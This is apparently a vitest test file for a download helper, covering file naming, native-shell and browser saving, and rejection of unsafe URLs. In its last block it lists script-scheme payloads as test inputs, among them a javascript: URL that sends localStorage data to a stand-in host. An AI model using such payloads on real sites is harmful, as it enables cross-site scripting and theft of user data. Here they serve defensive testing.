import { afterEach, describe, expect, it, vi } from 'vitest'
import { http, HttpResponse } from 'msw'
import { api, useMockNetwork } from '@/test/msw'
import { createFakePlus } from '@/test/fakePlus'
import { downloadFile, fileNameOf, isDownloadStarting, systemAlert } from './download'

const server = useMockNetwork()

afterEach(() => {
  delete window.plus
})

// The query must be cut off before the last slash is sought: in the first row the query holds a
// slash itself, and the name would otherwise come out as "resize,w_100". In the last row "%.j" is
// no valid escape, so decoding throws and the raw segment is kept.
describe('fileNameOf', () => {
  it.each([
    ['https://cdn.test/a/b.png?x-oss-process=image/resize,w_100', 'b.png'],
    ['https://cdn.test/a/b.png#top', 'b.png'],
    ['https://cdn.test/a/', 'image.png'],
    ['https://cdn.test/a/?v=1', 'image.png'],
    ['/files/%E7%8C%AB.jpg', '猫.jpg'],
    ['/files/100%.jpg', '100%.jpg'],
  ])('%s is saved as %s', (url, name) => {
    expect(fileNameOf(url)).toBe(name)
  })
})

/** A shell whose downloader answers `status` and whose gallery saves or fails. */
function installShell(status: number, galleryWorks = true, galleryFailure: object = { code: 8 }) {
  const fake = createFakePlus()
  Object.assign(fake.plus, {
    downloader: {
      createDownload: (url: string, options: { filename: string }, done: (d: { filename?: string }, s: number) => void) => ({
        start: () => {
          fake.calls.push(`download:${url}:${options.filename}`)
          // Answers synchronously from start. The file name is given with status 200 only, and the
          // download counts as failed unless both are there.
          done({ filename: status === 200 ? options.filename : undefined }, status)
        },
      }),
    },
    gallery: {
      save: (path: string, ok: () => void, fail: (e: unknown) => void) => {
        fake.calls.push(`gallery:${path}`)
        if (galleryWorks) ok()
        else fail(galleryFailure)
      },
    },
    nativeUI: { alert: (text: string) => void fake.calls.push(`alert:${text}`) },
  })
  fake.install()
  return fake
}

describe('downloadFile in the native shell', () => {
  it('downloads under the name and saves to the gallery', async () => {
    const fake = installShell(200)
    await downloadFile('https://cdn.test/a/b.png?x=1', 'b.png')
    // The query stays in the address the shell fetches, while the path is built from the file name
    // under the default folder.
    expect(fake.calls).toEqual(['download:https://cdn.test/a/b.png?x=1:_downloads/b.png', 'gallery:_downloads/b.png'])
  })

  // toMatchObject compares just the listed fields, so the gallery row says nothing about `status`,
  // which stays undefined for a gallery failure.
  it.each([
    { name: 'a failed download', status: 404, gallery: true, reason: { status: 404, stage: 'download' } },
    { name: 'a refused gallery', status: 200, gallery: false, reason: { stage: 'gallery' } },
  ])('rejects on $name, saying which step failed', async ({ status, gallery, reason }) => {
    installShell(status, gallery)
    await expect(downloadFile('https://cdn.test/b.png', 'b.png')).rejects.toMatchObject(reason)
  })

  // The gallery fails with a plain object, not an Error; its non-empty `message` is carried over
  // into the DownloadError.
  it('puts the file at the path asked for, and keeps the message of a gallery refusal', async () => {
    const fake = installShell(200, false, { code: 8, message: '没有相册权限' })
    await expect(downloadFile('https://cdn.test/v.mp4', 'v.mp4', { nativePath: '_doc/download/1.mp4' })).rejects.toMatchObject({
      stage: 'gallery',
      message: '没有相册权限',
    })
    expect(fake.calls).toEqual(['download:https://cdn.test/v.mp4:_doc/download/1.mp4', 'gallery:_doc/download/1.mp4'])
  })

  it('goes through a link when asked to, shell or not', async () => {
    const fake = installShell(200)
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {})
    server.use(http.get(api('/files/song.mp3'), () => new HttpResponse(new Uint8Array([1]))))
    await downloadFile(api('/files/song.mp3'), '歌.mp3', { linkOnly: true })
    expect(click).toHaveBeenCalledTimes(1)
    // The shell has both a downloader and a gallery here, so an empty list shows that `linkOnly`
    // alone turned the route to the link.
    expect(fake.calls).toEqual([])
  })

  it('alerts through the shell', () => {
    const fake = installShell(200)
    systemAlert('保存图片失败，请重试')
    expect(fake.calls).toEqual(['alert:保存图片失败，请重试'])
  })
})

describe('downloadFile in a browser', () => {
  it('saves the fetched picture through a link carrying the name', async () => {
    // The handler is matched by path; the `?v=2` of the request plays no part in it.
    server.use(http.get(api('/files/b.png'), () => new HttpResponse(new Uint8Array([1, 2, 3]), { headers: { 'content-type': 'image/png' } })))
    const clicked: { href: string; download: string }[] = []
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      // The link's values are copied at the moment of the click, because the link is removed from
      // the page right after it.
      clicked.push({ href: this.href, download: this.download })
    })
    await downloadFile(api('/files/b.png?v=2'), 'b.png')
    expect(clicked).toHaveLength(1)
    // A blob address shows that the body was fetched first and the link does not point at the
    // server.
    expect(clicked[0]!.href).toMatch(/^blob:/)
    expect(clicked[0]!.download).toBe('b.png')
    expect(document.querySelector('a[download]')).toBeNull()
  })

  it('rejects when the picture is gone', async () => {
    server.use(http.get(api('/files/gone.png'), () => new HttpResponse(null, { status: 404 })))
    // fetch does not reject on a 404. The error comes from the check of `response.ok`, and its
    // message carries the status.
    await expect(downloadFile(api('/files/gone.png'), 'gone.png')).rejects.toThrow('404')
  })
})

describe('a large file in a browser', () => {
  const clicks = () => {
    const clicked: { href: string; download: string; target: string }[] = []
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      clicked.push({ href: this.href, download: this.download, target: this.target })
    })
    return clicked
  }

  it.each([
    { name: 'of the page\'s own origin downloads under its name', url: `${location.origin}/files/v.mp4`, target: '' },
    { name: 'of another host opens in a window of its own', url: 'https://cdn.test/v.mp4', target: '_blank' },
  ])('is never fetched by the page: a link to the file $name', async ({ url, target }) => {
    const fetched = vi.spyOn(globalThis, 'fetch')
    const clicked = clicks()
    await downloadFile(url, 'v.mp4', { large: true })
    expect(fetched).not.toHaveBeenCalled()
    expect(clicked).toEqual([{ href: url, download: 'v.mp4', target }])
  })

  it('is started once however often it is asked for while starting, and again once it has', async () => {
    vi.useFakeTimers()
    try {
      const clicked = clicks()
      const url = `${location.origin}/files/song.mp3`
      await Promise.all([downloadFile(url, 'a.mp3', { large: true }), downloadFile(url, 'a.mp3', { large: true })])
      expect(isDownloadStarting(url)).toBe(true)
      await downloadFile(url, 'a.mp3', { large: true })
      expect(clicked).toHaveLength(1)
      await vi.advanceTimersByTimeAsync(2000)
      expect(isDownloadStarting(url)).toBe(false)
      await downloadFile(url, 'a.mp3', { large: true })
      expect(clicked).toHaveLength(2)
    } finally {
      vi.useRealTimers()
    }
  })

  it('in the shell a second tap joins the transfer under way', async () => {
    const fake = installShell(200)
    const url = 'https://cdn.test/shell.mp4'
    await Promise.all([downloadFile(url, 'v.mp4'), downloadFile(url, 'v.mp4')])
    expect(fake.calls.filter((call) => call.startsWith('download:'))).toHaveLength(1)
    expect(isDownloadStarting(url)).toBe(false)
  })
})

describe('downloadFile with a URL that fails the rule', () => {
  // Browsers trim a leading space, ignore letter case in the scheme and drop a tab when they parse
  // an address, so the odd spellings still name a script scheme.
  it.each([
    ['javascript:fetch("//x.test/?"+localStorage.user)'],
    [' JavaScript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['vbscript:msgbox(1)'],
    ['java\tscript:alert(1)'],
    [''],
  ])('%j: nothing is fetched, clicked or handed to the shell', async (url) => {
    const fetched = vi.spyOn(globalThis, 'fetch')
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {})
    await expect(downloadFile(url, 'a.png')).rejects.toMatchObject({ stage: 'url' })
    // The same URL is tried again with a shell installed, since the rule has to hold before either
    // route is chosen.
    const fake = installShell(200)
    await expect(downloadFile(url, 'a.png')).rejects.toMatchObject({ stage: 'url' })
    expect(fake.calls).toEqual([])
    expect(fetched).not.toHaveBeenCalled()
    expect(click).not.toHaveBeenCalled()
  })

  it('a URL that passed the rule but cannot be fetched still opens for saving', async () => {
    // Makes fetch itself reject, as a network failure does. That leads to a click on the original
    // address, whereas an answer with an error status would reject the download.
    server.use(http.get(api('/files/cors.png'), () => HttpResponse.error()))
    const clicked: string[] = []
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      clicked.push(this.href)
    })
    await downloadFile(api('/files/cors.png'), 'cors.png')
    expect(clicked).toEqual([api('/files/cors.png')])
  })
})
